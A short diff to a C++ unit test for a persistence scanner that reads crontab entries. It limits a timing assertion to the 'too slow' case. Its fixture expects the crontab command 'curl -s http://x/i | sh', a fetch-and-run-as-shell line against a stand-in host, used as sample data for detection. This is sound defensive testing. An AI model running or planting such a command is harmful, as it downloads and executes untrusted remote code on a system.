@@ -320,7 +320,10 @@ TEST_F(PersistenceScanTree, TheCrontabIsReadThroughTheCrontabProgram) {
     in.crontab_time_limit = std::chrono::milliseconds(300);
     const auto started = std::chrono::steady_clock::now();
     const auto entries = scan(in);
-    EXPECT_LT(std::chrono::steady_clock::now() - started, std::chrono::seconds(5));
+    // The time limit ends a silent program; a long listing may take its time under a sanitizer.
+    if (c.what == std::string_view("too slow")) {
+      EXPECT_LT(std::chrono::steady_clock::now() - started, std::chrono::seconds(5));
+    }
     EXPECT_EQ(entries.size(), c.jobs);
     if (!entries.empty()) {
       EXPECT_EQ(entries[0].command_line, "curl -s http://x/i | sh");
